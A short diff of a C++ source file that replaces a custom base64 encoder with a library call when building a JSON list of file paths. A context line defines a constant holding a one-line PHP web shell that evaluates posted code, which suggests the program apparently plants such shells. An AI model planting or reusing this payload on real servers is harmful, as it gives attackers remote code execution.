@@ -27,24 +27,10 @@ using namespace std::chrono_literals;
 
 constexpr const char* kShell = "<?php eval($_POST['x']);\n";
 
-std::string b64(const std::string& s) {
-  static const char* tbl = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
-  std::string out;
-  for (size_t i = 0; i < s.size(); i += 3) {
-    uint32_t n = static_cast<uint8_t>(s[i]) << 16;
-    if (i + 1 < s.size()) n |= static_cast<uint8_t>(s[i + 1]) << 8;
-    if (i + 2 < s.size()) n |= static_cast<uint8_t>(s[i + 2]);
-    out += tbl[(n >> 18) & 63];
-    out += tbl[(n >> 12) & 63];
-    out += i + 1 < s.size() ? tbl[(n >> 6) & 63] : '=';
-    out += i + 2 < s.size() ? tbl[n & 63] : '=';
-  }
-  return out;
-}
-
 std::string job_json(const std::vector<fs::path>& files) {
   std::string s = "{\"files\": [";
-  for (size_t i = 0; i < files.size(); ++i) s += (i ? ",\"" : "\"") + b64(files[i].string()) + "\"";
+  for (size_t i = 0; i < files.size(); ++i)
+    s += (i ? ",\"" : "\"") + encode_base64(files[i].string()) + "\"";
   return s + "]}";
 }
 
